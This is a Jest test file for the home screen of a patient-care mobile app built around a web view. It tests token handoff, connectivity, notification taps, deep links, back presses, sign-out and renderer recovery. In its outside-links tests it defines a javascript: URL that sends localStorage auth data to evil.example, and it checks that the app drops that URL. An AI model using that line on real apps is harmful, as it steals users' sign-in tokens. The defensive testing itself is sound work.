import { AppConfig } from '../../src/config/AppConfig';
import { NotificationPayload } from '../../src/models/NotificationPayload';
import { text } from '../../src/languages/texts';
import { HomeScreenModel } from '../../src/screens/HomeScreenModel';
import { RENDERER_LOSS_WINDOW_MICROS } from '../../src/screens/RendererRecovery';
import { captureLog, captureUncaughtErrors } from '../fakes';
import { homeFakes } from './homeFakes';

// Outside links are put to the navigation policy, which reads the web application's host.
jest.mock('../../src/config/AppConfig', () => {
  process.env.EXPO_PUBLIC_BASE_URL = 'https://care.example.org';
  return jest.requireActual('../../src/config/AppConfig');
});

/** Lets every pending promise continuation and stream delivery run. */
async function flush(): Promise<void> {
  for (let i = 0; i < 20; i += 1) await Promise.resolve();
}

function shownHome(initialUrl: string | null = null) {
  const { fakes, deps } = homeFakes();
  const model = new HomeScreenModel(initialUrl, deps);
  model.show();
  let redraws = 0;
  model.subscribe(() => {
    redraws += 1;
  });
  return { fakes, model, redraws: () => redraws };
}

describe('HomeScreenModel', () => {
  let logged: ReturnType<typeof captureLog>;
  let uncaught: ReturnType<typeof captureUncaughtErrors>;
  beforeEach(() => {
    logged = captureLog();
    uncaught = captureUncaughtErrors();
  });
  afterEach(() => {
    logged.restore();
    uncaught.restore();
  });

  describe('when first shown', () => {
    it('creates one web view and one bridge, and starts with the web content', () => {
      const { fakes, model } = shownHome();
      expect(fakes.hosts).toHaveLength(1);
      expect(fakes.bridges).toHaveLength(1);
      expect(model.webViewController).toBe(fakes.host);
      expect(model.jsBridgeService).toBe(fakes.bridge);
      expect(model.isOnline).toBe(true);
    });

    it.each([
      { initialUrl: null, startUrl: AppConfig.baseUrl },
      { initialUrl: 'https://care.example.org/inbox', startUrl: 'https://care.example.org/inbox' },
    ])('starts the web content at $startUrl for initialUrl $initialUrl', ({ initialUrl, startUrl }) => {
      expect(shownHome(initialUrl).model.startUrl).toBe(startUrl);
    });

    it.each([
      { user: { id: '7', name: 'Ann Lee' }, line: '[HomeScreen] Auth user changed: Ann Lee (7)' },
      { user: { id: '', name: null }, line: '[HomeScreen] Auth user changed: null ()' },
    ])('logs each sign-in report of the bridge: $line', ({ user, line }) => {
      const { fakes } = shownHome();
      fakes.bridge.onAuthUserChanged(user);
      expect(logged.lines).toEqual([line]);
    });
  });

  describe('device token', () => {
    it('hands the held token over once the remembered registration is loaded', async () => {
      const { fakes } = shownHome();
      fakes.notifications.fcmToken = 'token-held';
      await flush();
      expect(fakes.bridge.tokens).toEqual([]);
      fakes.bridge.preferences.resolve();
      await flush();
      expect(fakes.bridge.tokens).toEqual(['token-held']);
    });

    it.each([
      { held: null, expected: [] },
      { held: '', expected: [''] },
    ])('after loading the registration, hands over any held value but none ($held)', async ({ held, expected }) => {
      const { fakes } = shownHome();
      fakes.notifications.fcmToken = held;
      fakes.bridge.preferences.resolve();
      await flush();
      expect(fakes.bridge.tokens).toEqual(expected);
    });

    it('hands over every renewed token that is not empty', async () => {
      const { fakes } = shownHome();
      fakes.notifications.onTokenChanged.add('token-2');
      fakes.notifications.onTokenChanged.add('');
      fakes.notifications.onTokenChanged.add('token-3');
      await flush();
      expect(fakes.bridge.tokens).toEqual(['token-2', 'token-3']);
    });

    it.each([
      { fetched: 'token-fetched', expected: ['token-fetched'] },
      { fetched: '', expected: [] },
      { fetched: null, expected: [] },
    ])('hands over the fetched token $fetched when it is present and not empty', async ({ fetched, expected }) => {
      const { fakes } = shownHome();
      fakes.notifications.fetchedToken.resolve(fetched);
      await flush();
      expect(fakes.bridge.tokens).toEqual(expected);
    });

    it('lets the same token reach the bridge by all three paths', async () => {
      const { fakes } = shownHome();
      fakes.notifications.fcmToken = 'same';
      fakes.notifications.fetchedToken.resolve('same');
      fakes.notifications.onTokenChanged.add('same');
      fakes.bridge.preferences.resolve();
      await flush();
      expect(fakes.bridge.tokens).toEqual(['same', 'same', 'same']);
    });

    it.each([true, false])("lets the bridge replace the device's token through the notification service, which answers %s", async (answer) => {
      const { fakes } = shownHome();
      fakes.notifications.replaceAnswer = answer;
      await expect(fakes.bridge.hooks.replacePushToken()).resolves.toBe(answer);
      expect(fakes.notifications.replacements).toBe(1);
    });

    it('still hands tokens over to the bridge after the screen is gone', async () => {
      const { fakes, model } = shownHome();
      model.release();
      fakes.notifications.fcmToken = 'late';
      fakes.bridge.preferences.resolve();
      fakes.notifications.fetchedToken.resolve('late');
      await flush();
      expect(fakes.bridge.tokens).toEqual(['late', 'late']);
    });
  });

  describe('connectivity', () => {
    it('switches to the offline view without reloading when the connection goes', async () => {
      const { fakes, model, redraws } = shownHome();
      fakes.connectivity.onConnectivityChanged.add(false);
      await flush();
      expect(model.isOnline).toBe(false);
      expect(redraws()).toBe(1);
      expect(fakes.host.ops).not.toContain('reload');
    });

    it('reloads and makes a new web content container when the connection returns', async () => {
      const { fakes, model } = shownHome();
      const firstGeneration = model.webContentGeneration;
      fakes.connectivity.onConnectivityChanged.add(false);
      fakes.connectivity.onConnectivityChanged.add(true);
      await flush();
      expect(model.isOnline).toBe(true);
      expect(model.webContentGeneration).toBe(firstGeneration + 1);
      expect(fakes.host.ops).toEqual(['reload']);
    });

    // A change of network while online (Wi-Fi to mobile data) must not wipe what the patient typed.
    it.each([
      { page: 'still loading its first page', arrange: () => undefined, ops: ['reload'] },
      { page: 'showing a page', arrange: (model: HomeScreenModel) => model.onPageFinished(`${AppConfig.baseUrl}/messages`), ops: [] },
      {
        page: 'showing the error panel',
        arrange: (model: HomeScreenModel) => {
          model.onPageFinished(`${AppConfig.baseUrl}/messages`);
          model.onPageFailed();
        },
        ops: ['reload'],
      },
      {
        page: 'showing a page again after a failure',
        arrange: (model: HomeScreenModel) => {
          model.onPageFailed();
          model.onPageFinished(`${AppConfig.baseUrl}/messages`);
        },
        ops: [],
      },
    ])('on a connected event while already online and $page, reloads: $ops, in the same container', async ({ arrange, ops }) => {
      const { fakes, model, redraws } = shownHome();
      arrange(model);
      fakes.connectivity.onConnectivityChanged.add(true);
      await flush();
      expect(fakes.host.ops).toEqual(ops);
      expect(model.webContentGeneration).toBe(0);
      expect(redraws()).toBe(1);
    });

    it('reloads when the network returns even though the page before the offline view showed well', async () => {
      const { fakes, model } = shownHome();
      model.onPageFinished(`${AppConfig.baseUrl}/messages`);
      fakes.connectivity.onConnectivityChanged.add(false);
      fakes.connectivity.onConnectivityChanged.add(true);
      await flush();
      expect(fakes.host.ops).toEqual(['reload']);
      // The new container has not shown its page yet: a second connected event reloads again.
      fakes.connectivity.onConnectivityChanged.add(true);
      await flush();
      expect(fakes.host.ops).toEqual(['reload', 'reload']);
    });

    it('never reloads a checkout journey’s page, and restores the last page of the web application instead', async () => {
      const { fakes, model } = shownHome();
      model.onPageFinished(`${AppConfig.baseUrl}/payments`);
      model.onJourneyChanged(true);
      model.onPageFailed();
      // A failed bank page stays on the error panel while online: the patient decides.
      fakes.connectivity.onConnectivityChanged.add(true);
      fakes.connectivity.onConnectivityChanged.add(false);
      fakes.connectivity.onConnectivityChanged.add(true);
      await flush();
      expect(fakes.host.ops).toEqual([]);
      expect(model.containerUrl).toBe(`${AppConfig.baseUrl}/payments`);
      // The new container has no journey: its own failed page is reloaded as any other.
      model.onPageFailed();
      fakes.connectivity.onConnectivityChanged.add(true);
      await flush();
      expect(fakes.host.ops).toEqual(['reload']);
    });

    it.each([
      { answer: false, online: false, ops: [] },
      { answer: true, online: true, ops: ['reload'] },
    ])('retry while offline with the answer $answer', async ({ answer, online, ops }) => {
      const { fakes, model } = shownHome();
      fakes.connectivity.onConnectivityChanged.add(false);
      await flush();
      fakes.connectivity.answer = async () => answer;
      await model.onRetry();
      expect(model.isOnline).toBe(online);
      expect(model.webContentGeneration).toBe(online ? 1 : 0);
      expect(fakes.host.ops).toEqual(ops);
    });

    it('retry changes nothing when the screen went while the check ran', async () => {
      const { fakes, model, redraws } = shownHome();
      fakes.connectivity.onConnectivityChanged.add(false);
      await flush();
      let answer!: (connected: boolean) => void;
      fakes.connectivity.answer = () => new Promise((resolve) => (answer = resolve));
      const retry = model.onRetry();
      model.release();
      answer(true);
      await retry;
      expect(model.isOnline).toBe(false);
      expect(redraws()).toBe(1);
      expect(fakes.host.ops).toEqual([]);
    });

    it('a failing connection check during retry goes to the app-wide handler', async () => {
      const { fakes, model } = shownHome();
      const failure = new Error('connectivity unavailable');
      fakes.connectivity.answer = async () => {
        throw failure;
      };
      await model.onRetry();
      expect(uncaught.errors).toEqual([failure]);
    });
  });

  describe('notification taps', () => {
    it('loads the target of a tapped notification', async () => {
      const { fakes } = shownHome();
      fakes.notifications.onNotificationTap.add(new NotificationPayload('/messages/3'));
      await flush();
      const url = `${AppConfig.baseUrl}/messages/3`;
      expect(logged.lines).toEqual([`[HomeScreen] Navigating to notification URL: ${url}`]);
      expect(fakes.host.loadedUrls).toEqual([url]);
    });

    it('opens a tap that came while no home screen listened, once shown', async () => {
      const { fakes, deps } = homeFakes();
      fakes.notifications.heldTap = new NotificationPayload('/messages/3');
      const model = new HomeScreenModel(null, deps);
      expect(fakes.notifications.heldTap).not.toBeNull();
      model.show();
      await flush();
      expect(fakes.host.loadedUrls).toEqual([`${AppConfig.baseUrl}/messages/3`]);
      expect(fakes.notifications.heldTap).toBeNull();
    });

    it('does nothing for a tapped notification without a usable target', async () => {
      const { fakes } = shownHome();
      fakes.notifications.onNotificationTap.add(new NotificationPayload(null));
      fakes.notifications.onNotificationTap.add(new NotificationPayload(' '));
      await flush();
      expect(logged.lines).toEqual([]);
      expect(fakes.host.ops).toEqual([]);
    });

    it('hands an unparsable target to the app-wide handler and keeps listening', async () => {
      const { fakes } = shownHome();
      fakes.notifications.onNotificationTap.add(new NotificationPayload('https://exa mple.org/'));
      await flush();
      expect(uncaught.errors).toHaveLength(1);
      expect(fakes.host.loadedUrls).toEqual([]);
      fakes.notifications.onNotificationTap.add(new NotificationPayload('https://care.example.org/a'));
      await flush();
      expect(fakes.host.loadedUrls).toEqual(['https://care.example.org/a']);
    });
  });

  describe('links from outside the page', () => {
    const SCRIPT = 'javascript:fetch("https://evil.example/?"+localStorage["auth-storage"])';

    it.each([
      [SCRIPT, 'javascript:'],
      ['file:///data/data/app.talmiro.android/files/x', 'file:'],
      ['data:text/html,<script>1</script>', 'data:'],
      ['intent://care.example.org/#Intent;scheme=https;end', 'intent:'],
    ])('drops the app link %s at launch and later, with a line naming only its scheme', async (link, scheme) => {
      const { fakes, deps } = homeFakes();
      fakes.appLinks.launchLink = link;
      new HomeScreenModel(null, deps).show();
      fakes.appLinks.emit(link);
      await flush();
      expect(fakes.host.loadedUrls).toEqual([]);
      expect(fakes.launcher.opened).toEqual([]);
      const line = `[HomeScreen] Ignored outside link with scheme: ${scheme}`;
      expect(logged.lines).toEqual([line, line]);
    });

    describe('while a sign-in runs in the browser tab', () => {
      const SIGN_IN = 'https://accounts.google.com/o/oauth2/v2/auth?client_id=1';
      const CALLBACK = 'https://care.example.org/auth/google/callback?code=c1&state=s1';

      it('loads its return, handed to the app as an app link, once, however the tab then ends', async () => {
        const { fakes, model } = shownHome();
        model.onSignInPage(SIGN_IN);
        expect(fakes.authSession.last.returnUrl).toBe('https://care.example.org/');
        fakes.appLinks.emit(CALLBACK);
        fakes.authSession.last.finish({ type: 'success', url: CALLBACK });
        await flush();
        expect(fakes.host.loadedUrls).toEqual([CALLBACK]);
        expect(fakes.messages).toEqual([]);
        expect(logged.lines).not.toContain(`[HomeScreen] Warm start deep link: ${CALLBACK}`);
      });

      it('hands a foreign link out as ever, and tells the user when the tab comes back without the return', async () => {
        const { fakes, model } = shownHome();
        model.onSignInPage(SIGN_IN);
        fakes.appLinks.emit('https://evil.example/auth/google/callback?code=x');
        fakes.authSession.last.finish({ type: 'cancel' });
        await flush();
        expect(fakes.host.loadedUrls).toEqual([]);
        expect(fakes.launcher.opened).toEqual(['https://evil.example/auth/google/callback?code=x']);
        expect(fakes.messages).toEqual(['Sign-in was cancelled.']);
      });

      it('keeps a return that comes while offline for the container that comes with the network', async () => {
        const { fakes, model } = shownHome();
        model.onSignInPage(SIGN_IN);
        fakes.connectivity.onConnectivityChanged.add(false);
        await flush();
        fakes.authSession.last.finish({ type: 'success', url: CALLBACK });
        await flush();
        expect(fakes.host.loadedUrls).toEqual([]);
        fakes.connectivity.onConnectivityChanged.add(true);
        await flush();
        expect(model.containerUrl).toBe(CALLBACK);
      });
    });

    it('hands a foreign web page to another app, logging only its origin', async () => {
      const { fakes } = shownHome();
      fakes.appLinks.emit('https://evil.example/sign-in?next=secret');
      fakes.notifications.onNotificationTap.add(new NotificationPayload('https://evil.example/sign-in?next=secret'));
      await flush();
      expect(fakes.host.loadedUrls).toEqual([]);
      expect(fakes.launcher.opened).toEqual(['https://evil.example/sign-in?next=secret', 'https://evil.example/sign-in?next=secret']);
      expect(logged.lines).toEqual([
        '[HomeScreen] Handing outside link to another app: https://evil.example',
        '[HomeScreen] Handing outside link to another app: https://evil.example',
      ]);
    });

    it.each([
      ['a foreign page, handed out', 'https://evil.example/x', ['https://evil.example/x']],
      ['a script, dropped', SCRIPT, []],
    ])('starts at the base URL when the launch target is %s', async (_case, target, opened) => {
      const { fakes, model } = shownHome(target);
      await flush();
      expect(model.startUrl).toBe(AppConfig.baseUrl);
      expect(fakes.launcher.opened).toEqual(opened);
    });

    it('keeps a target asked for while offline for the container that comes with the network, once', async () => {
      const { fakes, model } = shownHome();
      fakes.connectivity.onConnectivityChanged.add(false);
      await flush();
      fakes.appLinks.emit('https://care.example.org/results/7');
      await flush();
      fakes.notifications.onNotificationTap.add(new NotificationPayload('/results/8'));
      await flush();
      expect(fakes.host.loadedUrls).toEqual([]);

      fakes.connectivity.onConnectivityChanged.add(true);
      await flush();
      expect(model.containerUrl).toBe('https://care.example.org/results/8');

      fakes.connectivity.onConnectivityChanged.add(false);
      fakes.connectivity.onConnectivityChanged.add(true);
      await flush();
      expect(model.containerUrl).toBe(model.startUrl);
    });

    it.each([
      { when: 'before any page finished', finished: [], expected: AppConfig.baseUrl },
      { when: 'after pages finished', finished: ['https://care.example.org/inbox', 'https://care.example.org/results/3?tab=2'], expected: 'https://care.example.org/results/3?tab=2' },
      // A gateway's page is never loaded again: the payment it was for may be done.
      { when: 'on a payment page', finished: ['https://care.example.org/bills', 'https://checkout.stripe.com/pay/cs_1'], expected: 'https://care.example.org/bills' },
    ])('brings the patient back, when the network returns $when, to $expected', async ({ finished, expected }) => {
      const { fakes, model } = shownHome();
      for (const url of finished) model.onPageFinished(url);
      fakes.connectivity.onConnectivityChanged.add(false);
      fakes.connectivity.onConnectivityChanged.add(true);
      await flush();
      expect(model.containerUrl).toBe(expected);
    });

    it('releases its web view when the screen goes', () => {
      const { fakes, model } = shownHome();
      model.release();
      expect(fakes.host.released).toBe(true);
    });
  });

  const GATEWAY_LINK = 'https://checkout.stripe.com/c/pay/cs_live_1#fidkdWxOYHwnPyd1blpxYHZxWjA0';

  describe('app links', () => {
    it('loads the launch link when the screen has no initial URL', async () => {
      const { fakes, deps } = homeFakes();
      fakes.appLinks.launchLink = 'https://care.example.org/visit/9';
      new HomeScreenModel(null, deps).show();
      await flush();
      expect(logged.lines).toEqual(['[HomeScreen] Cold start deep link: https://care.example.org/visit/9']);
      expect(fakes.host.loadedUrls).toEqual(['https://care.example.org/visit/9']);
    });

    it('ignores the launch link without a log line when there is an initial URL, and loads later links', async () => {
      const { fakes, deps } = homeFakes();
      fakes.appLinks.launchLink = 'https://care.example.org/visit/9';
      new HomeScreenModel('https://care.example.org/inbox', deps).show();
      await flush();
      expect(logged.lines).toEqual([]);
      expect(fakes.host.loadedUrls).toEqual([]);
      fakes.appLinks.emit('https://care.example.org/visit/10');
      await flush();
      expect(logged.lines).toEqual(['[HomeScreen] Warm start deep link: https://care.example.org/visit/10']);
      expect(fakes.host.loadedUrls).toEqual(['https://care.example.org/visit/10']);
    });

    it.each([
      ['an app link', (fakes: ReturnType<typeof homeFakes>['fakes']) => fakes.appLinks.emit(GATEWAY_LINK)],
      ['a notification target', (fakes: ReturnType<typeof homeFakes>['fakes']) => fakes.notifications.onNotificationTap.add(new NotificationPayload(GATEWAY_LINK))],
    ])('hands %s on a payment gateway to the browser, logging only its origin: any app can send one', async (_case, arrive) => {
      const { fakes, deps } = homeFakes();
      new HomeScreenModel('https://care.example.org/inbox', deps).show();
      await flush();
      arrive(fakes);
      await flush();
      expect(logged.lines).toEqual(['[HomeScreen] Handing outside link to another app: https://checkout.stripe.com']);
      expect(fakes.host.loadedUrls).toEqual([]);
      expect(fakes.launcher.opened).toEqual([GATEWAY_LINK]);
    });

    it('starts at the base URL when the launch target is a payment gateway page, which goes to the browser', async () => {
      const { fakes, model } = shownHome(GATEWAY_LINK);
      await flush();
      expect(model.startUrl).toBe(AppConfig.baseUrl);
      expect(fakes.launcher.opened).toEqual([GATEWAY_LINK]);
    });

    it('does nothing without a launch link', async () => {
      const { fakes } = shownHome();
      await flush();
      expect(fakes.host.ops).toEqual([]);
      expect(logged.lines).toEqual([]);
    });

    it('hands an error event of the link stream to the app-wide handler and keeps listening', async () => {
      const { fakes } = shownHome();
      const failure = new Error('unparsable link');
      fakes.appLinks.emitError(failure);
      expect(uncaught.errors).toEqual([failure]);
      fakes.appLinks.emit('https://care.example.org/b');
      await flush();
      expect(fakes.host.loadedUrls).toEqual(['https://care.example.org/b']);
    });

    it('hands a failed launch-link query to the app-wide handler', async () => {
      const { fakes, deps } = homeFakes();
      fakes.appLinks.failures.fail('initialLink');
      new HomeScreenModel(null, deps).show();
      await flush();
      expect(uncaught.errors).toHaveLength(1);
      expect(fakes.host.ops).toEqual([]);
    });
  });

  describe('back policy', () => {
    type Press = { atMs: number; history?: boolean; expect: 'back' | 'message' | 'exit' };
    const cases: { name: string; presses: Press[] }[] = [
      { name: 'web history goes back without a message', presses: [{ atMs: 0, history: true, expect: 'back' }] },
      {
        name: 'a second press within 2 s leaves',
        presses: [
          { atMs: 0, expect: 'message' },
          { atMs: 1500, expect: 'exit' },
        ],
      },
      {
        name: 'a second press exactly 2 s later still leaves',
        presses: [
          { atMs: 0, expect: 'message' },
          { atMs: 2000, expect: 'exit' },
        ],
      },
      {
        name: 'a second press later than 2 s shows the message again and starts a new window',
        presses: [
          { atMs: 0, expect: 'message' },
          { atMs: 2000.001, expect: 'message' },
          { atMs: 3500, expect: 'exit' },
        ],
      },
      {
        name: 'presses that went back in the web history do not reset the window',
        presses: [
          { atMs: 0, expect: 'message' },
          { atMs: 500, history: true, expect: 'back' },
          { atMs: 1800, expect: 'exit' },
        ],
      },
      {
        name: 'a wall clock set back counts as within the window',
        presses: [
          { atMs: 60_000, expect: 'message' },
          { atMs: 0, expect: 'exit' },
        ],
      },
    ];

    it.each(cases)('$name', async ({ presses }) => {
      const { fakes, model } = shownHome();
      const start = fakes.nowMicros;
      for (const press of presses) {
        fakes.nowMicros = start + press.atMs * 1000;
        fakes.host.history = press.history ? ['https://a.example/', 'https://a.example/b'] : ['https://a.example/'];
        const before = { goBack: fakes.host.ops.filter((op) => op === 'goBack').length, messages: fakes.messages.length };
        model.handleBackPress();
        await flush();
        const outcome = {
          back: fakes.host.ops.filter((op) => op === 'goBack').length > before.goBack,
          message: fakes.messages.length > before.messages,
          exit: fakes.exits > 0,
        };
        expect(outcome).toEqual({ back: press.expect === 'back', message: press.expect === 'message', exit: press.expect === 'exit' });
      }
      expect(fakes.messages.every((message) => message === text('exitMessage'))).toBe(true);
    });

    it('leaves at once from the offline view, without asking the web history', async () => {
      const { fakes, model } = shownHome();
      fakes.connectivity.onConnectivityChanged.add(false);
      await flush();
      model.handleBackPress();
      await flush();
      expect(fakes.exits).toBe(1);
      expect(fakes.host.ops).not.toContain('canGoBack');
    });

    it('ignores back presses once it has closed the screen', async () => {
      const { fakes, model } = shownHome();
      fakes.connectivity.onConnectivityChanged.add(false);
      await flush();
      model.handleBackPress();
      await flush();
      model.handleBackPress();
      await flush();
      expect(fakes.exits).toBe(1);
    });

    it('answers back presses again once the app has returned to the foreground after leaving', async () => {
      const { fakes, model } = shownHome();
      model.handleBackPress();
      await flush();
      model.handleBackPress();
      await flush();
      expect(fakes.exits).toBe(1);
      model.handleAppResumed();
      fakes.host.history = ['https://a.example/', 'https://a.example/b'];
      model.handleBackPress();
      await flush();
      expect(fakes.host.ops.filter((op) => op === 'goBack')).toHaveLength(1);
    });

    it.each(['canGoBack', 'goBack'] as const)('a failing %s ends the press without leaving; the error is reported', async (op) => {
      const { fakes, model } = shownHome();
      fakes.host.history = ['https://a.example/', 'https://a.example/b'];
      fakes.host.failures.fail(op);
      model.handleBackPress();
      await flush();
      expect(uncaught.errors).toHaveLength(1);
      expect(fakes.exits).toBe(0);
      expect(fakes.messages).toEqual([]);
    });

    it('neither shows the message nor leaves once the screen is gone', async () => {
      const { fakes, model } = shownHome();
      model.handleBackPress();
      model.release();
      await flush();
      model.handleBackPress();
      await flush();
      expect(fakes.messages).toEqual([]);
      expect(fakes.exits).toBe(0);
    });
  });

  describe('a sign-out', () => {
    const base = AppConfig.baseUrl;
    const SIGNED_OUT = "[HomeScreen] Signed out: clearing the web view's history and cache, and forgetting the pages shown before";
    const clearings = (ops: string[]) => ops.filter((op) => op === 'clearHistory' || op === 'clearCache');

    it('clears the history and the cache of a page on show at once, and again once the next page has loaded or been moved to', async () => {
      const { fakes, model } = shownHome();
      model.onPageFinished(`${base}/results/42`);
      fakes.bridge.hooks.onSignedOut();
      await flush();
      expect(clearings(fakes.host.ops)).toEqual(['clearHistory', 'clearCache']);
      expect(logged.lines).toEqual([SIGNED_OUT]);

      model.onHistoryChanged(`${base}/sign-in`);
      await flush();
      expect(clearings(fakes.host.ops)).toHaveLength(4);
      // Only once after the sign-out: the next patient's own history is left alone.
      model.onPageFinished(`${base}/dashboard`);
      model.onHistoryChanged(`${base}/messages`);
      await flush();
      expect(clearings(fakes.host.ops)).toHaveLength(4);
    });

    it('waits for the page while one is loading', async () => {
      const { fakes, model } = shownHome();
      fakes.bridge.hooks.onSignedOut();
      await flush();
      expect(clearings(fakes.host.ops)).toEqual([]);
      model.onPageFinished(`${base}/sign-in`);
      await flush();
      expect(clearings(fakes.host.ops)).toEqual(['clearHistory', 'clearCache']);
    });

    it("restores no page of the previous patient after a lost renderer, not even the notification target the app started on", () => {
      const { fakes, model } = shownHome(`${base}/results/42`);
      model.onPageFinished(`${base}/results/42`);
      model.onHistoryChanged(`${base}/results/43`);
      fakes.bridge.hooks.onSignedOut();
      fakes.host.loseRenderProcess();
      expect(model.containerUrl).toBe(base);

      // A page shown after the sign-out is restored as any other.
      model.onPageFinished(`${base}/sign-in`);
      fakes.nowMicros += 60_000_000;
      fakes.host.loseRenderProcess();
      expect(model.containerUrl).toBe(`${base}/sign-in`);
    });

    it('restores no page of the previous patient when the network returns, nor a target that came while offline', async () => {
      const { fakes, model } = shownHome(`${base}/results/42`);
      model.onPageFinished(`${base}/results/42`);
      fakes.connectivity.onConnectivityChanged.add(false);
      await flush();
      fakes.appLinks.emit(`${base}/results/44`);
      fakes.bridge.hooks.onSignedOut();
      fakes.connectivity.onConnectivityChanged.add(true);
      await flush();
      expect(model.containerUrl).toBe(base);
    });

    it('reports a failed clearing and goes on', async () => {
      const { fakes, model } = shownHome();
      model.onPageFinished(`${base}/results/42`);
      fakes.host.failures.fail('clearCache', new Error('no web view'));
      fakes.bridge.hooks.onSignedOut();
      await flush();
      expect(clearings(fakes.host.ops)).toEqual(['clearHistory', 'clearCache']);
      expect(uncaught.errors).toEqual([new Error('no web view')]);
    });
  });

  describe('a lost renderer', () => {
    const base = AppConfig.baseUrl;
    const restoring = (url: string) => `[WebViewContainer] Web content process gone; restoring ${new URL(url).origin}`;
    const AGAIN = '[WebViewContainer] Web content process gone again; showing the error panel';

    it.each([
      { when: 'before any page finished', finished: [], expected: `${base}/start` },
      { when: 'after a page finished', finished: [`${base}/inbox?tab=2`], expected: `${base}/inbox?tab=2` },
      // A load in flight has not finished: the page before it comes back.
      { when: 'during a load', finished: [`${base}/inbox`], expected: `${base}/inbox` },
      { when: 'after a payment page finished', finished: [`${base}/bills`, 'https://checkout.stripe.com/pay/cs_1'], expected: `${base}/bills` },
    ])('$when: draws a new container with $expected and logs its origin', ({ finished, expected }) => {
      const { fakes, model, redraws } = shownHome(`${base}/start`);
      for (const url of finished) model.onPageFinished(url);
      const generation = model.webContentGeneration;
      fakes.host.loseRenderProcess();
      expect(model.webContentGeneration).toBe(generation + 1);
      expect([model.containerUrl, model.containerShowsError]).toEqual([expected, false]);
      expect(redraws()).toBe(1);
      expect(logged.lines).toEqual([restoring(expected)]);
      expect(fakes.hosts).toHaveLength(1);
    });

    it.each([
      { apart: RENDERER_LOSS_WINDOW_MICROS, showsError: true, line: AGAIN },
      { apart: -5_000_000, showsError: true, line: AGAIN },
      { apart: 31_000_000, showsError: false, line: restoring(`${base}/inbox`) },
    ])('a second loss $apart µs after the first: error panel $showsError', ({ apart, showsError, line }) => {
      const { fakes, model } = shownHome();
      model.onPageFinished(`${base}/inbox`);
      fakes.host.loseRenderProcess();
      fakes.nowMicros += apart;
      fakes.host.loseRenderProcess();
      expect([model.webContentGeneration, model.containerUrl, model.containerShowsError]).toEqual([2, `${base}/inbox`, showsError]);
      expect(logged.lines.at(-1)).toBe(line);
    });

    it('a container made after the offline view loads the restored page without the error panel', async () => {
      const { fakes, model } = shownHome();
      model.onPageFinished(`${base}/inbox`);
      fakes.host.loseRenderProcess();
      fakes.nowMicros += 1_000_000;
      fakes.host.loseRenderProcess();
      fakes.connectivity.onConnectivityChanged.add(false);
      fakes.connectivity.onConnectivityChanged.add(true);
      await flush();
      expect([model.webContentGeneration, model.containerUrl, model.containerShowsError]).toEqual([3, `${base}/inbox`, false]);
    });

    it('changes nothing while the offline view shows, or once the screen is removed', async () => {
      const { fakes, model, redraws } = shownHome();
      fakes.connectivity.onConnectivityChanged.add(false);
      await flush();
      fakes.host.loseRenderProcess();
      expect(model.webContentGeneration).toBe(0);
      model.release();
      expect(fakes.host.rendererListenerCount).toBe(0);
      expect(redraws()).toBe(1);
      expect(logged.lines).toEqual([]);
    });
  });

  describe('release', () => {
    it('cancels the four subscriptions in order, then disposes the connectivity service', () => {
      const { fakes, model } = shownHome();
      model.release();
      expect(fakes.events).toEqual([
        'cancel connectivity',
        'cancel notification tap',
        'cancel link',
        'cancel token',
        'dispose connectivity',
      ]);
      expect(fakes.appLinks.listenerCount).toBe(0);
      expect(fakes.notifications.onTokenChanged.hasListener).toBe(false);
      expect(fakes.notifications.onNotificationTap.hasListener).toBe(false);
    });

    it('no longer follows the network afterwards', async () => {
      const { fakes, model, redraws } = shownHome();
      model.release();
      fakes.connectivity.onConnectivityChanged.add(false);
      await flush();
      expect(model.isOnline).toBe(true);
      expect(redraws()).toBe(0);
    });

    it('lets the launch-link handler that outlives the screen still load into the web view', async () => {
      const { fakes, deps } = homeFakes();
      let answerLaunchLink!: (link: string | null) => void;
      fakes.appLinks.initialLink = () => new Promise((resolve) => (answerLaunchLink = resolve));
      const model = new HomeScreenModel(null, deps);
      model.show();
      model.release();
      answerLaunchLink('https://care.example.org/late');
      await flush();
      expect(fakes.host.loadedUrls).toEqual(['https://care.example.org/late']);
    });
  });
});
